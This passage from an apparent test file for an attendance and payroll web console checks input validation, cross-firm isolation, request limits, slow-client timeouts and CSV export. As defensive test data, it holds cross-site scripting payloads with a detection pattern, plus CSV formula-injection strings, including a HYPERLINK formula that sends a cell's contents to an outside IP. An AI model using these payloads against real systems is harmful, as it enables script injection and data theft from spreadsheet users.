      'The out time is before the in time.',
    ],
  ])(
    'refuse a correction with %s next to its field, writing nothing',
    async (_n, form, id, message) => {
      const e = await employee();
      const c = await f.signedIn();
      await c.get(`/employees/${e.id}`);
      const before = await snapshot();
      const r = await c.post(`/employees/${e.id}/corrections`, form);
      expect(r.statusCode).toBe(400);
      expect(fieldError(r.body, id)).toBe(message);
      expect(await snapshot()).toEqual(before);
      // Asked separately, because the snapshot does not list the rows of this table.
      expect(await f.rows('SELECT * FROM attendance_corrections')).toEqual([]);
    },
  );

  it("refuse a correction of another firm's employee", async () => {
    const e = await employee();
    const other = await f.signedIn('other');
    const r = await other.post(`/employees/${e.id}/corrections`, {
      date: '2024-03-18',
      inTime: '09:00',
      reason: 'forged',
    });
    expect(r.statusCode).toBe(404);
    // Neither an audit entry nor an attendance row may remain, since a correction writes both.
    expect(await f.rows('SELECT * FROM attendance_corrections')).toEqual([]);
    expect(await f.store.attendanceOn(e.id, '2024-03-18')).toBeUndefined();
  });
});

describe('bad input', () => {
  // A wrong value in the query is a 400 that says what is expected. A wrong part of the path is a
  // 404, as no page or record has that address; 2024-02-31 in a path is therefore simply no
  // holiday.
  it.each([
    [
      'a month that is no month',
      'GET',
      '/month?month=2024-13',
      400,
      'The month must be given as yyyy-MM',
    ],
    ['a year that is no year', 'GET', '/holidays?year=twenty', 400, 'The year must be four digits'],
    [
      'a day that is no day',
      'GET',
      '/employees/1?day=2024-02-30',
      400,
      'The day must be a real date',
    ],
    ['an id that is no number', 'GET', '/employees/abc', 404, 'There is no such employee'],
    ['an id of nobody', 'GET', '/employees/999', 404, 'There is no such employee'],
    [
      'a holiday date that is no date',
      'GET',
      '/holidays/2024-02-31/edit',
      404,
      'There is no such holiday',
    ],
    ['a path that is no page', 'GET', '/nowhere', 404, 'There is no such page'],
  ])('answers %s with a 4xx page that says so', async (_n, _m, url, status, message) => {
    const c = await f.signedIn();
    const r = await c.get(url);
    expect(r.statusCode).toBe(status);
    expect(r.headers['content-type']).toBe('text/html; charset=utf-8');
    expect(r.body).toContain(message);
  });

  it.each([
    ['a missing date', '/holidays', { name: 'X' }, 'add-date', 'The date is missing.'],
    [
      'a wrong date',
      '/holidays',
      { date: '2024-02-30' },
      'add-date',
      'The date must be a real date, yyyy-MM-dd.',
    ],
    [
      'a missing employee',
      '/leave',
      { date: '2024-03-01' },
      'add-code',
      'Enter the employee’s code.',
    ],
    [
      'a missing salary',
      '/employees',
      { code: 'Z', name: 'Z', siteId: '1', password: 'p' },
      'add-salary',
      'The monthly gross salary is missing.',
    ],
    [
      'a site that is no number',
      '/employees',
      { code: 'Z', name: 'Z', siteId: 'x', salary: '1', password: 'p' },
      'add-siteId',
      'The site must be a number.',
    ],
    [
      'a weekly off day out of range',
      '/sites',
      { name: 'S', startTime: '09:00', hours: '8', weeklyOff: '9' },
      'add-weeklyOff',
      'Weekly off days are 0 (Sunday) to 6 (Saturday).',
    ],
    [
      'half a position',
      '/sites',
      { name: 'S', startTime: '09:00', hours: '8', latitude: '12' },
      'add-latitude',
      'Give both latitude and longitude, or neither.',
    ],
  ])('refuses a form with %s next to the field, writing nothing', async (_n, url, form, id, m) => {
    const c = await f.signedIn();
    const before = await snapshot();
    const r = await c.post(url, form);
    expect(r.statusCode).toBe(400);
    expect(fieldError(r.body, id)).toBe(m);
    expect(await snapshot()).toEqual(before);
  });

  it('refuses an oversized form and a body of another kind with a page, never a 500', async () => {
    const c = await f.signedIn();
    const token = c.csrf();
    // The name alone is as long as the whole form may be, so with the date and the field names the
    // body is over the limit.
    const big = await c.post('/holidays', { date: '2024-03-01', name: 'x'.repeat(FORM_LIMIT) });
    expect(big.statusCode).toBe(413);
    expect(big.body).toContain('The form is too large: at most 16 KB.');
    // Sent without the form client in order to set the content type by hand. Session cookie,
    // origin and token are all valid, so the refusal is about the kind of body alone.
    const json = await request(f.consolePort, {
      method: 'POST',
      url: '/holidays',
      headers: {
        'content-type': 'application/json',
        cookie: `worqly_console=${c.cookies.get('worqly_console')}`,
        origin: c.origin,
      },
      payload: JSON.stringify({ csrf: token, date: '2024-03-01' }),
    });
    expect(json.statusCode).toBe(415);
    expect(json.body).toContain('Send the form as the page sends it.');
    expect(await f.rows('SELECT * FROM holidays')).toEqual([]);
  });
});

describe('no input comes back as markup', () => {
  // The payloads cover different places in a page: plain text, a double-quoted attribute, a
  // single-quoted attribute and a template string followed by a tag.
  const PAYLOADS = [
    '<script>alert(1)</script>',
    '"><img src=x onerror=alert(1)>',
    "' autofocus onfocus='alert(1)",
    '`${alert(1)}`<svg onload=alert(1)>',
  ];
  /** Every payload is either absent or escaped: none of its markup characters comes back raw. */
  const clean = (body: string) => {
    for (const p of PAYLOADS) expect(body).not.toContain(p);
    // Also catches markup that came back in a changed form and would slip past the exact
    // comparison above.
    expect(body).not.toMatch(/<script|<img src=x|<svg onload|["'] autofocus/);
  };

  it.each(PAYLOADS)('in a refused form of every page: %s', async (p) => {
    const c = await f.signedIn();
    const e = await employee();
    const forms: [string, string, Record<string, string>][] = [
      ['/sign-in', '', { firm: p, username: p, password: p }],
      ['/employees/new', '/employees', { code: p, name: p, username: p, siteId: p, salary: p }],
      [`/employees/${e.id}/edit`, `/employees/${e.id}/edit`, { name: p, siteId: p, salary: p }],
      ['/sites', '/sites', { name: p, startTime: p, hours: p, latitude: p, longitude: p }],
      ['/holidays', '/holidays', { date: p, name: p }],
      ['/leave', '/leave', { code: p, date: p, to: p }],
      [
        `/employees/${e.id}`,
        `/employees/${e.id}/corrections`,
        { date: p, inTime: p, outTime: p, change: p, siteId: p, reason: p },
      ],
    ];
    for (const [page, action, form] of forms) {
      if (page === '/sign-in') {
        const anon = f.client();
        await anon.get(page);
        clean((await anon.post(page, form)).body);
        continue;
      }
      await c.get(page);
      const r = await c.post(action, { ...form, weeklyOff: p });
      expect(r.statusCode).toBeGreaterThanOrEqual(400);
      expect(r.statusCode).toBeLessThan(500);
      clean(r.body);
    }
    for (const url of [
      `/month?month=${encodeURIComponent(p)}`,
      `/employees/${e.id}?day=${encodeURIComponent(p)}`,
      `/holidays?year=${encodeURIComponent(p)}`,
      `/${encodeURIComponent(p)}`,
    ]) {
      const r = await c.get(url);
      expect(r.statusCode).toBeLessThan(500);
      clean(r.body);
    }
  });

  it.each(PAYLOADS)('in stored names on every page: %s', async (p) => {
    const c = await f.signedIn();
    const e = await employee();
    await f.admin.updateEmployee(e, { name: p, siteId: f.homeSite, salary: 1 });
    await f.admin.updateSite(FIRM, f.homeSite, {
      name: p,
      startTime: '09:30',
      hours: 8,
      weeklyOff: [0],
      latitude: null,
      longitude: null,
      radiusM: 200,
    });
    await f.admin.addHoliday(FIRM, { year: 2024, month: 3, day: 8 }, p);
    await f.admin.addLeave(FIRM, CODE, { year: 2024, month: 3, day: 12 });
    for (const url of [
      '/today',
      '/employees',
      `/employees/${e.id}`,
      `/employees/${e.id}/edit`,
      '/sites',
      `/sites/${f.homeSite}/edit`,
      '/holidays?year=2024',
      '/holidays/2024-03-08/edit',
      '/leave?month=2024-03',
      `/leave/${e.id}/2024-03-12/edit`,
      '/month?month=2024-03',
    ]) {
      const r = await c.get(url);
      expect([url, r.statusCode]).toEqual([url, 200]);
      clean(r.body);
    }
  });
});

describe('the month', () => {
  it('shows the numbers of the report and offers the same table as CSV', async () => {
    const e = await employee();
    for (const [date, inTime] of [
      ['2024-03-01', '2024-03-01T09:00:00.000'],
      ['2024-03-04', '2024-03-04T09:45:00.000'],
    ]) {
      await f.store.insertCheckIn({
        employeeId: e.id,
        date,
        siteId: f.homeSite,
        inTime,
        inEntry: null,
        photo: '',
        receivedAt: f.now().toISOString(),
        lateArrival: null,
      });
    }
    const c = await f.signedIn();
    const page = await c.get('/month?month=2024-03');
    expect(page.body).toContain('Report for March 2024');
    expect(page.body).toMatch(/<svg\s+class="chart"\s+role="img"/);
    // Two presents, one of them late, in the strip and in the chart's table.
    expect(page.body).toContain('<span class="sr">1: Present</span>');
    expect(page.body).toContain('<span class="sr">4: Present, late</span>');
    const csv = await c.get('/month.csv?month=2024-03');
    expect(csv.headers['content-type']).toBe('text/csv; charset=utf-8');
    expect(csv.headers['content-disposition']).toBe(
      'attachment; filename="worqly-ACME-Works-2024-03.csv"',
    );
    const [header, row] = csv.body.trim().split('\n');
    expect(header).toBe(
      'empCode,name,branch,present,absent,holiday,leave,late,absentForLate,finalPresents,overtimeHours,gross,salary',
    );
    expect(row.split(',').slice(0, 6)).toEqual(['E1', 'Asha Rao', 'Main Gate', '2', '14', '3']);
  });
});

describe('the month as CSV', () => {
  // Names as an attacker (or a typing accident) may give them: each would run,
  // or hide something, in a spreadsheet if written as it stands.
  const NAMES = [
    '=HYPERLINK("http://203.0.113.9/?"&B2,"Open")',
    '+1 (555) 0100',
    '-2+3',
    '@SUM(A1:A9)',
    '\tcmd',
    '\rcmd',
  ];

  /**
   * `report --csv` of February 2024, run as an administrator runs it, on the
   * fixture's database: a month over by the clocks of both.
   */
  function reportCsvCommand(): string {
    const res = spawnSync(
      process.execPath,
      ['--import', 'tsx', 'service/src/cli.ts', 'report', '--firm', FIRM, '--csv'].concat([
        '--year',
        '2024',
        '--month',
        '2',
      ]),
      {
        cwd: path.resolve(__dirname, '..', '..'),
        encoding: 'utf8',
        env: { ...process.env, ...f.db.env },
      },
    );
    expect(res.status).toBe(0);
    return res.stdout;
  }

  it("writes each text that begins like a formula with a leading ', byte for byte as report --csv does", async () => {
    for (const [i, name] of NAMES.entries()) {
      await f.admin.addEmployee({
        firm: FIRM,
        code: `F${i}`,
        name,
        siteId: f.homeSite,
        salary: 1000,
        password: 'pw',
        joinedOn: { year: 2024, month: 1, day: 1 },
      });
    }
    const csv = await (await f.signedIn()).get('/month.csv?month=2024-02');
    const lines = csv.body.trimEnd().split('\n');
    const names = lines.slice(1).map((l) => /^F\d,([\s\S]*),Main Gate,/.exec(l)?.[1]);
    expect(names.filter((n) => n !== undefined)).toEqual([
      '"\'=HYPERLINK(""http://203.0.113.9/?""&B2,""Open"")"',
      "'+1 (555) 0100",
      "'-2+3",
      "'@SUM(A1:A9)",
      "'\tcmd",
      '"\'\rcmd"',
    ]);
    // Numbers stay numbers: the salary of the last line is as it was.
    expect(lines.at(-1)!.split(',').at(-2)).toBe('1000.00');
    expect(csv.raw.equals(Buffer.from(reportCsvCommand(), 'utf8'))).toBe(true);
  });
});

describe('slow clients', () => {
  it('answers 408 to a form trickled in and closes the connection', async () => {
    // The limits are shortened so that the test takes under a few seconds; the 800 ms for a whole
    // request is the one meant to run out.
    const slow = await makeConsoleFixture({
      limits: { headersTimeoutMs: 400, requestTimeoutMs: 800, checkIntervalMs: 50 },
    });
    try {
      const c = await connect(slow.consolePort);
      // 2,000 bytes at one every 20 ms would take 40 s.
      c.socket.write(
        'POST /sign-in HTTP/1.1\r\nHost: x\r\nContent-Type: application/x-www-form-urlencoded\r\n' +
          'Content-Length: 2000\r\nConnection: close\r\n\r\n',
      );
      // Deliberately not awaited: the bytes keep trickling while the test waits for the server to
      // answer and close the connection, long before all 2,000 are sent.
      void c.trickle('x'.repeat(2000), 1, 20);
      expect(parseAnswer(await c.closed).statusCode).toBe(408);
    } finally {
      await slow.close();
    }
  });
});

describe('the demo administrator', () => {
  it('is made with the demo firm, once, and signs in', async () => {
    // A second database in the fixture's folder, so the demo firm starts from nothing.
    const db = await testDatabase(f.dir, 'demo.sqlite');
    // Port 0 lets the system choose a free port, so the two starts cannot collide with other
    // services; the chosen port is read from the result.
    const opts = {
      ...db.location,
      photoDir: path.join(f.dir, 'demo-photos'),
      appPort: 0,
      imagePort: 0,
      consolePort: 0,
    };
    const first = await startServices({ ...opts, demoAdminPassword: 'demo admin pw' });
    try {
      // generated is false because the password was passed in and not made up at the start.
      expect(first.demoAdmin).toEqual({
        firm: 'DEMO',
        user: 'admin',
        password: 'demo admin pw',
        generated: false,
      });
      expect(first.consoleUrl).toBe(`http://127.0.0.1:${first.consolePort}`);
    } finally {
      // Closed before the second start, which opens the same database.
      await first.close();
    }
    // Started without a password this time. The demo firm is already in the database, so no
    // administrator is made or reported, and the first password must still work.
    const again = await startServices(opts);
    try {
      expect(again.demoAdmin).toBeUndefined();
      const c = new Client(again.consolePort);
      expect((await c.signIn('DEMO', 'admin', 'demo admin pw')).statusCode).toBe(303);
      expect((await c.get('/today')).body).toContain('Demo Employee');
    } finally {
      // The services are closed before the database they use is dropped.
      await again.close();
      await db.drop();
    }
  });
});
